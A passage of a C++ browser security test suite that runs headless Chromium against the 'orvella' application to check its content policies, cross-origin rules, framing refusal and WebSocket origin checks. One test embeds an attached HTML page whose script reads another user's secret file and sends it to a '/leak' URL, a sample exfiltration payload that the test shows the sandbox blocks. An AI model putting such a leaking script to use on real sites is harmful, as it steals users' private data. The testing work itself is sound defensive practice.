// The sites in a real browser: headless chromium, driven over its DevTools
// pipe, loads a test client from the application site of the real orvella
// program (with a plugin page framed in it) and a foreign page from a plain
// HTTP server on another port. The browser enforces the policies, the
// cross-origin headers and the WebSocket origin rule; the test reads what
// the pages saw, the browser's network and console events, the back end's
// log and the settings database.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cerrno>
#include <chrono>
#include <condition_variable>
#include <cstdlib>
#include <deque>
#include <filesystem>
#include <functional>
#include <map>
#include <memory>
#include <mutex>
#include <optional>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "lib/base/bytes.h"
#include "lib/http/http.h"
#include "lib/json/json.h"
#include "lib/sql/sql.h"
#include "tarnpost/crypto/crypto.h"
#include "tarnpost/identity/identity.h"
#include "testing/backend.h"
#include "testing/child_process.h"
#include "testing/data_author.h"
#include "testing/http_stand_in.h"
#include "testing/provider_api.h"
#include "testing/server_programs.h"

extern char** environ;

namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using orvella::json::Json;
using orvella::s3::testing::ReadFile;
using orvella::s3::testing::TempDir;

const fs::path kFixtures = ORVELLA_BROWSER_FIXTURES;
constexpr const char* kApp = "http://app.orvella:7776";
constexpr const char* kPluginId = "com.example.probe";
constexpr const char* kPlugin = "http://com.example.probe.plugins.orvella:7776";
// What every answer of the data site carries.
constexpr const char* kDataPolicy =
    "sandbox; default-src 'none'; img-src data: blob: 'self'; media-src 'self'; "
    "style-src 'unsafe-inline'";

// The browser program on the PATH; empty when there is none.
std::string ChromiumProgram() {
  const char* path = std::getenv("PATH");
  std::string dirs = path ? path : "/usr/bin:/bin";
  size_t start = 0;
  while (start <= dirs.size()) {
    size_t end = dirs.find(':', start);
    if (end == std::string::npos) end = dirs.size();
    for (const char* name : {"chromium", "chromium-browser"}) {
      fs::path candidate = fs::path(dirs.substr(start, end - start)) / name;
      if (access(candidate.c_str(), X_OK) == 0) return candidate.string();
    }
    start = end + 1;
  }
  return "";
}

// A DevTools event as it came, with the session it belongs to.
struct Event {
  std::string method;
  std::string session;
  Json params;
};

// Headless chromium on its DevTools pipe (it reads fd 3 and writes fd 4):
// messages are JSON texts ended by a NUL byte.
class Chromium {
 public:
  static orvella::Result<std::unique_ptr<Chromium>> Start(const std::string& program,
                                                          const fs::path& dir) {
    // One socket pair: the browser reads its end as fd 3 and writes it as fd
    // 4. A socket, unlike a pipe, lets us write without SIGPIPE once it died.
    int ends[2];
    if (socketpair(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0, ends) != 0)
      return orvella::Fail(orvella::SystemError("socketpair", errno));
    // Neither end may sit on 3 or 4, where the child puts its own.
    for (int* fd : {&ends[0], &ends[1]}) {
      int moved = fcntl(*fd, F_DUPFD_CLOEXEC, 10);
      close(*fd);
      *fd = moved;
    }
    std::vector<std::string> args = {
        program,
        "--headless=new",
        "--no-sandbox",  // we may run as root
        "--disable-gpu",
        "--no-first-run",
        "--no-default-browser-check",
        "--disable-background-networking",
        "--disable-component-update",
        "--disable-sync",
        "--disable-extensions",
        "--disable-dev-shm-usage",
        "--disable-features=HttpsUpgrades,Translate,MediaRouter",
        "--host-resolver-rules=MAP *.orvella 127.0.0.1",
        "--remote-debugging-pipe",
        "--user-data-dir=" + (dir / "profile").string(),
        "about:blank",
    };
    std::vector<std::string> env_s;
    for (char** e = environ; *e; ++e) {
      std::string_view v(*e);
      if (!v.starts_with("HOME=")) env_s.emplace_back(v);
    }
    env_s.push_back("HOME=" + dir.string());
    std::vector<char*> argv, envp;
    for (auto& a : args) argv.push_back(a.data());
    argv.push_back(nullptr);
    for (auto& e : env_s) envp.push_back(e.data());
    envp.push_back(nullptr);
    std::string log = (dir / "chromium.log").string();

    pid_t parent = getpid();
    pid_t pid = fork();
    if (pid < 0) return orvella::Fail(orvella::SystemError("fork", errno));
    if (pid == 0) {
      prctl(PR_SET_PDEATHSIG, SIGKILL);
      if (getppid() != parent) _exit(127);
      int fd = open(log.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
      if (fd < 0) _exit(127);
      dup2(fd, 1);
      dup2(fd, 2);
      int null = open("/dev/null", O_RDONLY);
      if (null >= 0) dup2(null, 0);
      dup2(ends[1], 3);
      dup2(ends[1], 4);
      execve(argv[0], argv.data(), envp.data());
      _exit(127);
    }
    close(ends[1]);
    auto c = std::unique_ptr<Chromium>(new Chromium(pid, ends[0], dir / "chromium.log"));
    c->reader_ = std::thread([p = c.get()] { p->Read(); });
    return c;
  }

  ~Chromium() {
    // Ask it to close, then make sure.
    Send("Browser.close", Json::object(), "");
    auto end = std::chrono::steady_clock::now() + 5s;
    int status = 0;
    bool reaped = false;
    while (!reaped && std::chrono::steady_clock::now() < end) {
      reaped = waitpid(pid_, &status, WNOHANG) == pid_;
      if (!reaped) std::this_thread::sleep_for(20ms);
    }
    if (!reaped) {
      kill(pid_, SIGKILL);
      waitpid(pid_, &status, 0);
    }
    shutdown(fd_, SHUT_RDWR);
    reader_.join();
    close(fd_);
  }

  std::string Log() const { return ReadFile(log_); }

  // True once the browser has closed its end of the pipe (it ended).
  bool Ended() const {
    std::lock_guard<std::mutex> l(mu_);
    return ended_;
  }

  // Sends a command without waiting for its answer; its id.
  int Send(const std::string& method, const Json& params, const std::string& session) {
    std::lock_guard<std::mutex> l(write_mu_);
    int id = ++next_id_;
    Json msg = {{"id", id}, {"method", method}, {"params", params}};
    if (!session.empty()) msg["sessionId"] = session;
    std::string text = msg.dump();
    text.push_back('\0');
    const char* p = text.data();
    size_t left = text.size();
    while (left > 0) {
      ssize_t n = send(fd_, p, left, MSG_NOSIGNAL);
      if (n < 0 && errno == EINTR) continue;
      if (n <= 0) break;
      p += n;
      left -= static_cast<size_t>(n);
    }
    return id;
  }

  // Sends a command and waits for its result.
  orvella::Result<Json> Call(const std::string& method, const Json& params = Json::object(),
                             const std::string& session = "",
                             std::chrono::milliseconds deadline = 30s) {
    int id = Send(method, params, session);
    std::unique_lock<std::mutex> l(mu_);
    if (!cv_.wait_for(l, deadline, [&] { return answers_.count(id) > 0 || ended_; }))
      return orvella::Fail(method + ": no answer in time");
    if (!answers_.count(id)) return orvella::Fail(method + ": the browser ended");
    Json answer = std::move(answers_[id]);
    answers_.erase(id);
    if (answer.contains("error")) return orvella::Fail(method + ": " + answer["error"].dump());
    return answer.value("result", Json::object());
  }

  std::vector<Event> Events() const {
    std::lock_guard<std::mutex> l(mu_);
    return {events_.begin(), events_.end()};
  }

  // Waits until an event from the from-th on satisfies pred; false at the
  // deadline.
  bool WaitEvent(size_t from, const std::function<bool(const Event&)>& pred,
                 std::chrono::milliseconds deadline = 30s) {
    std::unique_lock<std::mutex> l(mu_);
    return cv_.wait_for(l, deadline, [&] {
      return events_.size() > from && std::any_of(events_.begin() + from, events_.end(), pred);
    });
  }

  // Called for every event as it arrives, on the reading thread; it may only
  // Send, never Call.
  void OnEvent(std::function<void(const Event&)> f) {
    std::lock_guard<std::mutex> l(mu_);
    on_event_ = std::move(f);
  }

 private:
  Chromium(pid_t pid, int fd, fs::path log) : pid_(pid), fd_(fd), log_(std::move(log)) {}

  void Read() {
    std::string buf;
    char chunk[65536];
    while (true) {
      ssize_t n = read(fd_, chunk, sizeof chunk);
      if (n < 0 && errno == EINTR) continue;
      if (n <= 0) break;
      buf.append(chunk, static_cast<size_t>(n));
      size_t nul;
      while ((nul = buf.find('\0')) != std::string::npos) {
        auto msg = orvella::json::Parse(std::string_view(buf).substr(0, nul));
        buf.erase(0, nul + 1);
        if (msg && msg->is_object()) Deliver(std::move(*msg));
      }
    }
    std::lock_guard<std::mutex> l(mu_);
    ended_ = true;
    cv_.notify_all();
  }

  void Deliver(Json msg) {
    std::function<void(const Event&)> hook;
    std::optional<Event> event;
    {
      std::lock_guard<std::mutex> l(mu_);
      if (msg.contains("id") && msg["id"].is_number_integer()) {
        const int id = msg["id"].get<int>();
        answers_[id] = std::move(msg);
      } else {
        Event e{msg.value("method", ""), msg.value("sessionId", ""),
                msg.value("params", Json::object())};
        events_.push_back(e);
        event = std::move(e);
        hook = on_event_;
      }
      cv_.notify_all();
    }
    if (event && hook) hook(*event);
  }

  pid_t pid_;
  int fd_;
  fs::path log_;
  std::thread reader_;
  std::mutex write_mu_;
  int next_id_ = 0;
  mutable std::mutex mu_;
  std::condition_variable cv_;
  std::map<int, Json> answers_;
  std::deque<Event> events_;
  std::function<void(const Event&)> on_event_;
  bool ended_ = false;
};

// What the console said: the text of every log entry, console call and
// uncaught exception, with the origin of the page or frame it came from.
struct ConsoleLine {
  std::string origin;
  std::string text;
};

class BrowserTest : public ::testing::Test {
 protected:
  void SetUp() override {
    const std::string program = ChromiumProgram();
    if (program.empty())
      GTEST_SKIP() << "chromium is not installed (scripts/install-deps installs it): "
                      "this machine cannot run the browser test";
    if (!orvella::e2e::PortFree()) GTEST_SKIP() << "127.0.0.1:7776 is in use by another program";

    // The test client, a shared library and a plugin, where the back end
    // finds them.
    const std::pair<fs::path, fs::path> copies[] = {
        {"client", dir_.path() / "base" / "client"},
        {"lib", dir_.path() / "base" / "lib"},
        {"plugin", dir_.path() / "data" / "plugins" / kPluginId},
    };
    for (const auto& [from, to] : copies) {
      fs::create_directories(to);
      fs::copy(kFixtures / from, to, fs::copy_options::recursive);
    }

    auto env = extra_env_;
    env.push_back({"ORVBASE", (dir_.path() / "base").string()});
    backend_ = std::make_unique<orvella::e2e::Backend>(orvella::e2e::Backend::Options{
        .program = ORVELLA_BIN, .data = dir_.path() / "data", .env = std::move(env)});
    auto started = backend_->Start();
    if (backend_->AddressTaken()) GTEST_SKIP() << "127.0.0.1:7776 was taken by another program";
    ASSERT_TRUE(started) << started.error().text;

    fs::create_directories(dir_.path() / "browser");
    auto browser = Chromium::Start(program, dir_.path() / "browser");
    ASSERT_TRUE(browser) << browser.error().text;
    browser_ = std::move(*browser);
    auto version = browser_->Call("Browser.getVersion", Json::object(), "", 60s);
    if (!version && browser_->Ended())
      GTEST_SKIP() << "chromium (" << program
                   << ") does not start on this machine: " << version.error().text << "\n"
                   << browser_->Log();
    ASSERT_TRUE(version) << version.error().text << "\n" << browser_->Log();

    // Frames in processes of their own (the plugin, the foreign page's
    // frames) come as sessions of their own: watch them like the page.
    browser_->OnEvent([b = browser_.get()](const Event& e) {
      if (e.method != "Target.attachedToTarget") return;
      const std::string session = e.params.value("sessionId", "");
      Watch(*b, session);
      b->Send("Runtime.runIfWaitingForDebugger", Json::object(), session);
    });
  }

  void TearDown() override {
    browser_.reset();
    backend_.reset();
  }

  // Network, console and script events of a session, and its own frames
  // attached the same way, held until they are watched too.
  static void Watch(Chromium& browser, const std::string& session) {
    for (const char* domain : {"Network.enable", "Log.enable", "Runtime.enable"})
      browser.Send(domain, Json::object(), session);
    browser.Send("Target.setAutoAttach",
                 {{"autoAttach", true}, {"waitForDebuggerOnStart", true}, {"flatten", true}},
                 session);
  }

  // Opens url in a new tab and waits for its load; the tab's session, empty
  // on failure.
  std::string Load(const std::string& url) {
    auto target = browser_->Call("Target.createTarget", {{"url", "about:blank"}});
    EXPECT_TRUE(target) << target.error().text;
    if (!target) return "";
    auto attached = browser_->Call("Target.attachToTarget",
                                   {{"targetId", (*target)["targetId"]}, {"flatten", true}});
    EXPECT_TRUE(attached) << attached.error().text;
    if (!attached) return "";
    const std::string session = (*attached)["sessionId"];
    Watch(*browser_, session);
    EXPECT_TRUE(browser_->Call("Page.enable", Json::object(), session));
    const size_t before = browser_->Events().size();
    auto nav = browser_->Call("Page.navigate", {{"url", url}}, session);
    EXPECT_TRUE(nav && !nav->contains("errorText")) << (nav ? nav->dump() : nav.error().text);
    EXPECT_TRUE(browser_->WaitEvent(
        before,
        [&](const Event& e) { return e.session == session && e.method == "Page.loadEventFired"; }))
        << url << " did not load\n"
        << Console();
    return session;
  }

  // Opens url in a new tab, waits for its load and returns what the page's
  // window.report resolves to.
  Json Visit(const std::string& url) {
    const std::string session = Load(url);
    if (session.empty()) return nullptr;
    auto value = browser_->Call("Runtime.evaluate",
                                {{"expression", "window.report.then((r) => JSON.stringify(r))"},
                                 {"awaitPromise", true},
                                 {"returnByValue", true}},
                                session, 30s);
    EXPECT_TRUE(value) << url << ": " << value.error().text << "\n" << Console();
    if (!value) return nullptr;
    const Json& result = (*value)["result"];
    if (!result.contains("value") || !result["value"].is_string()) {
      ADD_FAILURE() << url << ": " << value->dump();
      return nullptr;
    }
    auto report = orvella::json::Parse(result["value"].get<std::string>());
    EXPECT_TRUE(report) << result.dump();
    return report ? *report : Json(nullptr);
  }

  // The origin of the page or frame a session belongs to: that of its
  // latest main script context.
  std::string OriginOf(const std::string& session) {
    std::string origin;
    for (const auto& e : browser_->Events()) {
      if (e.session != session || e.method != "Runtime.executionContextCreated") continue;
      const Json& context = e.params["context"];
      if (context["auxData"].value("isDefault", false)) origin = context.value("origin", "");
    }
    return origin;
  }

  std::vector<ConsoleLine> ConsoleLines() {
    std::vector<ConsoleLine> out;
    for (const auto& e : browser_->Events()) {
      std::string text;
      if (e.method == "Log.entryAdded") {
        text = e.params["entry"].value("text", "");
      } else if (e.method == "Runtime.consoleAPICalled") {
        for (const auto& a : e.params["args"]) text += a.value("value", Json("")).dump() + " ";
      } else if (e.method == "Runtime.exceptionThrown") {
        text = e.params["exceptionDetails"].dump();
      } else {
        continue;
      }
      out.push_back({OriginOf(e.session), text});
    }
    return out;
  }

  std::string Console() {
    std::string s;
    for (const auto& l : ConsoleLines()) s += "[" + l.origin + "] " + l.text + "\n";
    return s;
  }

  // The console's policy reports about pages of one origin.
  std::vector<std::string> PolicyReports(const std::string& origin) {
    std::vector<std::string> out;
    for (const auto& l : ConsoleLines()) {
      if (l.origin == origin &&
          l.text.find("violates the following Content Security Policy") != std::string::npos)
        out.push_back(l.text);
    }
    return out;
  }

  // The requests the browser sent to url, each with its method and the
  // status of its answer (0 when none came; responses that the browser
  // withheld from the page still have their status).
  // The browser's network events can trail the page's own report on a
  // loaded machine: wait a little until at most `unanswered` requests lack
  // their answers.
  std::vector<std::pair<std::string, int>> Answers(const std::string& url,
                                                   size_t unanswered = 0) {
    const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    for (;;) {
      auto answers = AnswersNow(url);
      const size_t missing = std::count_if(answers.begin(), answers.end(),
                                           [](const auto& a) { return a.second == 0; });
      if (missing <= unanswered ||
          std::chrono::steady_clock::now() > until)
        return answers;
      std::this_thread::sleep_for(std::chrono::milliseconds(50));
    }
  }

  // The browser may report a response's extra info before the request
  // itself, so the statuses are gathered first and matched by request id.
  std::vector<std::pair<std::string, int>> AnswersNow(const std::string& url) {
    const auto events = browser_->Events();
    auto id_of = [](const auto& e) { return e.session + "/" + e.params.value("requestId", ""); };
    std::map<std::string, int> status;
    for (const auto& e : events) {
      if (e.method == "Network.responseReceived") {
        status[id_of(e)] = e.params["response"].value("status", 0);
      } else if (e.method == "Network.responseReceivedExtraInfo") {
        status[id_of(e)] = e.params.value("statusCode", 0);
      }
    }
    std::vector<std::pair<std::string, int>> out;
    std::set<std::string> seen;
    for (const auto& e : events) {
      if (e.method != "Network.requestWillBeSent" || e.params["request"].value("url", "") != url)
        continue;
      const std::string id = id_of(e);
      if (!seen.insert(id).second) continue;  // the same request, redirected
      auto answered = status.find(id);
      out.emplace_back(e.params["request"].value("method", ""),
                       answered == status.end() ? 0 : answered->second);
    }
    return out;
  }

  // The response headers the browser received for url.
  Json HeadersOf(const std::string& url) {
    for (const auto& e : browser_->Events()) {
      if (e.method == "Network.responseReceived" && e.params["response"].value("url", "") == url)
        return e.params["response"]["headers"];
    }
    return nullptr;
  }

  // The application page's policy is enforced, and the one connection it
  // refused was the test client's attempt on a place it does not list:
  // nothing of the application's own was refused.
  void ExpectOnlyTheOutsideRefused(const Json& page) {
    EXPECT_TRUE(page.value("outside", Json::object()).contains("error"));
    EXPECT_EQ(page.value("violations", Json()),
              Json::array({{{"directive", "connect-src"},
                            {"blocked", "http://localhost:7776/tiles/current"}}}));
    const auto app_reports = PolicyReports(kApp);
    ASSERT_EQ(app_reports.size(), 1u) << Console();
    EXPECT_TRUE(app_reports[0].starts_with(
        "Connecting to 'http://localhost:7776/tiles/current' violates the following Content "
        "Security Policy directive: \"connect-src"))
        << app_reports[0];
  }

  std::string BackendOutput() { return backend_ ? backend_->Output() : ""; }

  // The outer HTML of the first element matching selector in a tab, read
  // through the DOM domain, which needs no script in the page.
  std::string OuterHtml(const std::string& session, const std::string& selector) {
    auto doc = browser_->Call("DOM.getDocument", Json::object(), session);
    EXPECT_TRUE(doc) << doc.error().text;
    if (!doc) return "";
    auto node = browser_->Call(
        "DOM.querySelector", {{"nodeId", (*doc)["root"]["nodeId"]}, {"selector", selector}},
        session);
    EXPECT_TRUE(node) << node.error().text;
    if (!node) return "";
    auto html = browser_->Call("DOM.getOuterHTML", {{"nodeId", (*node)["nodeId"]}}, session);
    EXPECT_TRUE(html) << html.error().text;
    return html ? html->value("outerHTML", "") : "";
  }

  // Every row of every table of the settings database, as text.
  std::vector<std::string> SettingsRows() {
    std::vector<std::string> out;
    auto db = orvella::sql::Open(
        "sqlite3", "file:" + (dir_.path() / "data" / "settings.db").string() + "?mode=ro");
    EXPECT_TRUE(db) << db.error().text;
    if (!db) return out;
    std::vector<std::string> tables;
    auto names = (*db)->NamedQuery(
        "select name, sql from sqlite_master where type = 'table' order by name", {});
    EXPECT_TRUE(names) << names.error().text;
    if (!names) return out;
    while ((*names)->Next()) {
      tables.push_back((*names)->Row()[0].str());
      out.push_back("schema " + (*names)->Row()[1].str());
    }
    for (const auto& t : tables) {
      auto rows = (*db)->NamedQuery("select * from \"" + t + "\"", {});
      EXPECT_TRUE(rows) << rows.error().text;
      if (!rows) continue;
      while ((*rows)->Next()) {
        std::string line = t;
        for (const auto& v : (*rows)->Row()) line += " " + v.DebugString();
        out.push_back(line);
      }
    }
    std::sort(out.begin(), out.end());
    return out;
  }

  // Added to the back end's environment.
  std::vector<std::pair<std::string, std::string>> extra_env_;
  TempDir dir_;
  std::unique_ptr<orvella::e2e::Backend> backend_;
  std::unique_ptr<Chromium> browser_;
};

// "x" appears in text n or more times.
size_t Count(const std::string& text, const std::string& x) {
  size_t n = 0;
  for (size_t at = text.find(x); at != std::string::npos; at = text.find(x, at + x.size())) ++n;
  return n;
}

TEST_F(BrowserTest, TheApplicationPageUsesEverySiteUnderItsPolicy) {
  const std::string page = std::string(kApp) + "/test.html";
  Json r = Visit(page);
  ASSERT_TRUE(r.is_object()) << Console() << BackendOutput();
  SCOPED_TRACE(r.dump(2));

  // The page came with the application's policy.
  Json headers = HeadersOf(page);
  ASSERT_TRUE(headers.is_object());
  EXPECT_EQ(headers.value("Content-Security-Policy", ""),
            "default-src 'self' http://common.orvella:7776;img-src *;"
            "script-src 'self' http://common.orvella:7776 'unsafe-eval';"
            "frame-src 'self' http://*.plugins.orvella:7776;"
            "style-src 'self' http://common.orvella:7776 localhost:7776 'unsafe-inline';"
            "connect-src 'self' http://common.orvella:7776 http://api.orvella:7776 "
            "ws://api.orvella:7776 ws://api.orvella.127.0.0.1.nip.io:7776;"
            "font-src 'self' http://common.orvella:7776 localhost:7776;");

  // Its own script and style and the shared library's ran and applied.
  EXPECT_EQ(r["library"], "1.0.0");
  EXPECT_EQ(r["style"]["color"], "rgb(1, 2, 3)");
  EXPECT_EQ(r["style"]["marginLeft"], "7px");
  EXPECT_EQ(r["style"]["paddingLeft"], "5px");

  // The API answers are readable here: a plain GET, and a JSON POST that
  // needs a preflight.
  EXPECT_EQ(r["tilesBefore"]["status"], 200);
  EXPECT_EQ(r["tilesBefore"]["type"], "application/json");
  EXPECT_EQ(r["tilesBefore"]["body"], "[\"\"]");
  EXPECT_EQ(r["update"]["status"], 200);
  EXPECT_EQ(r["update"]["body"], "OK");
  EXPECT_EQ(r["tilesAfter"]["body"], "[\"inbox\",\"contacts\"]");
  const auto update = Answers("http://api.orvella:7776/tiles/update");
  EXPECT_NE(std::find(update.begin(), update.end(), std::pair<std::string, int>{"OPTIONS", 200}),
            update.end())
      << Console();

  // The channel opens from here and answers "startup" (no identity yet).
  EXPECT_EQ(r["realtime"]["opened"], true);
  EXPECT_EQ(r["realtime"]["answer"], (Json{{"data", nullptr}, {"type", "waitingForSetup"}}));

  // The image request went to the data site under the policy; without an
  // identity the site answers its 422, which is no image.
  EXPECT_EQ(r["image"]["loaded"], false);
  const auto image = Answers("http://data.orvella:7776/x");
  EXPECT_EQ(image, (std::vector<std::pair<std::string, int>>{{"GET", 422}})) << Console();

  // The plugin page, framed from its own site: the policy stops its fetches
  // and its channel; its image request to the API is allowed by img-src *,
  // reaches the API and cannot be read.
  const Json& plugin = r["plugin"]["report"];
  EXPECT_EQ(plugin["library"], "1.0.0");
  EXPECT_TRUE(plugin["get"].contains("error"));
  EXPECT_TRUE(plugin["post"].contains("error"));
  EXPECT_EQ(plugin["channel"]["opened"], false);
  EXPECT_EQ(plugin["image"]["loaded"], false);
  const Json expected_reports = Json::array({
      {{"directive", "connect-src"}, {"blocked", "http://api.orvella:7776/tiles/current"}},
      {{"directive", "connect-src"}, {"blocked", "http://api.orvella:7776/tiles/update"}},
      {{"directive", "connect-src"}, {"blocked", "ws://api.orvella:7776/realtime"}},
  });
  EXPECT_EQ(plugin["violations"], expected_reports);
  const auto console = PolicyReports(kPlugin);
  ASSERT_EQ(console.size(), 3u) << Console();
  for (size_t i = 0; i < console.size(); ++i) {
    const std::string blocked = expected_reports[i]["blocked"];
    EXPECT_TRUE(console[i].starts_with("Connecting to '" + blocked + "' violates")) << console[i];
  }
  const std::string out = BackendOutput();
  EXPECT_EQ(Count(out, "GET /identity on api.orvella:7776 api"), 1u) << out;
  EXPECT_EQ(Count(out, "Requesting a WebSocket Upgrade"), 1u) << out;
  orvella::e2e::Reply tiles = backend_->Call("/tiles/current");
  ASSERT_NE(tiles.status, 0) << tiles.body;
  EXPECT_EQ(tiles.body, "[\"inbox\",\"contacts\"]");

  ExpectOnlyTheOutsideRefused(r);
}

TEST_F(BrowserTest, AForeignPageIsRefusedAndChangesNothing) {
  // The user's state, made by the application itself.
  Json app = Visit(std::string(kApp) + "/test.html");
  ASSERT_TRUE(app.is_object()) << Console() << BackendOutput();
  ASSERT_EQ(app["tilesAfter"]["body"], "[\"inbox\",\"contacts\"]");
  const std::vector<std::string> before = SettingsRows();
  ASSERT_FALSE(before.empty());

  auto site = orvella::http::testing::StandIn::Start([](const auto& req) {
    orvella::http::testing::Answer a;
    const fs::path file = kFixtures / "foreign" / fs::path(req.target).filename();
    if (req.target.find("..") != std::string::npos || !fs::is_regular_file(file)) {
      a.status = 404;
      return a;
    }
    a.headers = {{"Content-Type", file.extension() == ".js" ? "text/javascript" : "text/html"}};
    a.body = ReadFile(file);
    return a;
  });
  ASSERT_TRUE(site) << site.error().text;
  const size_t upgrades = Count(BackendOutput(), "WebSocket Upgrade Error");
  Json r = Visit((*site)->URL() + "/foreign.html");
  ASSERT_TRUE(r.is_object()) << Console() << BackendOutput();
  SCOPED_TRACE(r.dump(2));

  // The shared libraries are readable from anywhere, as their site means.
  EXPECT_EQ(r["library"]["type"], "cors");
  EXPECT_EQ(r["library"]["status"], 200);
  EXPECT_EQ(r["library"]["body"], ReadFile(kFixtures / "lib" / "probe" / "1.0.0.js"));

  // The API's answers cannot be read from here; the JSON POST is not even
  // sent, since its preflight names another origin.
  EXPECT_TRUE(r["get"].contains("error"));
  EXPECT_TRUE(r["post"].contains("error"));
  EXPECT_EQ(r["blind"], (Json{{"type", "opaque"}, {"status", 0}, {"body", ""}}));
  // The form post and the blind post reach the API and are refused; only
  // the application's own post was served.
  std::map<int, int> posts;  // status -> count
  // The blind post's answer is never seen: wait for all the others.
  for (const auto& [method, status] : Answers("http://api.orvella:7776/tiles/update", 1))
    if (method == "POST") ++posts[status];
  EXPECT_EQ(posts, (std::map<int, int>{{0, 1}, {200, 1}, {403, 2}})) << Console();
  const std::string out = BackendOutput();
  EXPECT_EQ(Count(out, "OPTIONS /tiles/update on api.orvella:7776 api"), 2u) << out;
  EXPECT_EQ(Count(out, "POST /tiles/update on api.orvella:7776 api"), 3u) << out;
  // An image request carries no Origin, so the API serves it; the route
  // needs a body and changes nothing.
  EXPECT_EQ(r["image"]["loaded"], false);
  EXPECT_EQ(Count(out, "GET /tiles/update on api.orvella:7776 api"), 1u) << out;
  EXPECT_EQ(Count(out, "Error occured while decoding body:"), 1u) << out;
  EXPECT_EQ(r["form"]["submitted"], true);
  EXPECT_EQ(r["form"]["readable"], false);

  // The channel refuses the handshake.
  EXPECT_EQ(r["channel"]["opened"], false);
  EXPECT_FALSE(r["channel"].contains("answer"));
  EXPECT_EQ(Count(BackendOutput(), "WebSocket Upgrade Error"), upgrades + 1) << BackendOutput();

  // The application site refuses to be framed here.
  EXPECT_EQ(r["frame"]["ran"], false);
  const std::string console = Console();
  EXPECT_NE(console.find("Refused to display 'http://app.orvella:7776/' in a frame because it set "
                         "'X-Frame-Options' to 'sameorigin'."),
            std::string::npos)
      << console;

  // And the settings are as the application left them.
  EXPECT_EQ(SettingsRows(), before);
}

// With a user: a real tracker and dispatcher (on PostgreSQL and s3rver),
// the product's provider lists from a stand-in, an identity made through the
// API as the client makes it, and a picture another user sent it.
class BrowserWithUserTest : public BrowserTest {
 protected:
  void SetUp() override {
    if (ChromiumProgram().empty() || !orvella::e2e::PortFree()) {
      BrowserTest::SetUp();  // skips, saying why
      return;
    }
    auto servers = orvella::e2e::StartProviderServers(servers_.path(), "browsertracker");
    ASSERT_TRUE(servers) << servers.error().text;
    tracker_ = std::move(servers->tracker);
    dispatcher_ = std::move(servers->dispatcher);
    // The dispatcher's entry as the product's provider list gives it.
    dispatcher_alias_ = servers->api.dispatcher_alias;
    dispatcher_address_ = servers->api.dispatcher;
    api_ = std::move(servers->api.server);
    extra_env_ = {{"ORVAPI", api_->URL()}, {"ORVTRACKER", tracker_->Url()}};
    BrowserTest::SetUp();
  }

  std::string ProviderId(const std::string& list) {
    auto id = backend_->FirstProviderId(list);
    EXPECT_TRUE(id) << id.error().text;
    return id.value_or("");
  }

  TempDir servers_;
  std::unique_ptr<orvella::e2e::TrackerProgram> tracker_;
  std::unique_ptr<orvella::e2e::DispatcherProgram> dispatcher_;
  std::unique_ptr<orvella::http::testing::StandIn> api_;
  std::string dispatcher_alias_;
  std::shared_ptr<const tarnpost::identity::Address> dispatcher_address_;
};

// Every byte but letters and digits as %XX, for a query value.
std::string QueryEscape(const std::string& s) {
  static const char* hex = "0123456789ABCDEF";
  std::string out;
  for (unsigned char c : s) {
    if (std::isalnum(c)) {
      out += static_cast<char>(c);
    } else {
      out += '%';
      out += hex[c >> 4];
      out += hex[c & 15];
    }
  }
  return out;
}

// Every data-site answer is sandboxed: a picture still shows in the
// application page, while a page sent as an attachment (nameless, so it is
// shown, typed by its bytes) runs no script and reads nothing of the user's.
TEST_F(BrowserWithUserTest, APictureShowsInTheApplicationPageButAnAttachedPageRunsNoScript) {
  const std::string name = "browser" + std::to_string(getpid());
  orvella::e2e::Reply made =
      backend_->CallJSON("/identity/new", {{"first", "Bob"},
                                           {"server", ProviderId("/servers")},
                                           {"tracker", ProviderId("/trackers")},
                                           {"alias", name}});
  ASSERT_NE(made.status, 0) << made.body;
  ASSERT_EQ(made.status, 200) << made.body << BackendOutput();

  // Another user of the same dispatcher publishes a picture for Bob.
  auto author = orvella::e2e::DataAuthor::Start(
      "painter" + std::to_string(getpid()), tracker_->Url(), dispatcher_->Location(),
      dispatcher_address_, dispatcher_alias_, name + "@" + tracker_->Url());
  ASSERT_TRUE(author) << author.error().text;
  const std::string picture = ReadFile(kFixtures / "attachment.png");
  ASSERT_FALSE(picture.empty());
  auto path = (*author)->Publish(picture, "image/png", "pictures/dot", "dot.png");
  ASSERT_TRUE(path) << path.error().text << dispatcher_->Output();

  auto secret_path = (*author)->Publish("the user's secret", "text/plain", "notes/secret", "");
  ASSERT_TRUE(secret_path) << secret_path.error().text;
  // If its script ran, on the data site's origin, it would read the other
  // attachment and send it to the application site's log.
  const std::string html =
      "<!doctype html><html><head><title>attached page</title></head><body>"
      "<p id=\"out\">untouched</p><script>"
      "document.getElementById('out').textContent = 'script ran';"
      "fetch('" + *secret_path + "').then((r) => r.text()).then((t) => {"
      "  document.getElementById('out').textContent = 'read: ' + t;"
      "  new Image().src = 'http://app.orvella:7776/leak?' + encodeURIComponent(t);"
      "});</script></body></html>";
  auto html_path = (*author)->Publish(html, "text/html", "pages/page", "");
  ASSERT_TRUE(html_path) << html_path.error().text;
  const std::string html_url = "http://data.orvella:7776" + *html_path;
  const std::string secret_url = "http://data.orvella:7776" + *secret_path;

  Json page = Visit(std::string(kApp) + "/test.html?image=" + QueryEscape(*path));
  ASSERT_TRUE(page.is_object()) << Console() << BackendOutput();
  SCOPED_TRACE(page.dump(2));

  // The picture came from the data site, its type taken from its bytes.
  EXPECT_EQ(page["image"], (Json{{"loaded", true}, {"width", 3}, {"height", 2}}));
  const std::string url = "http://data.orvella:7776" + *path;
  EXPECT_EQ(Answers(url), (std::vector<std::pair<std::string, int>>{{"GET", 200}}))
      << Console() << BackendOutput();
  Json headers = HeadersOf(url);
  ASSERT_TRUE(headers.is_object());
  EXPECT_EQ(headers.value("Content-Type", ""), "image/png");
  EXPECT_EQ(headers.value("Content-Length", ""), std::to_string(picture.size()));
  EXPECT_EQ(headers.value("Content-Security-Policy", ""), kDataPolicy);
  EXPECT_EQ(headers.value("X-Content-Type-Options", ""), "nosniff");

  // With a user the channel's "startup" is answered with "initDone".
  EXPECT_EQ(page["realtime"]["opened"], true);
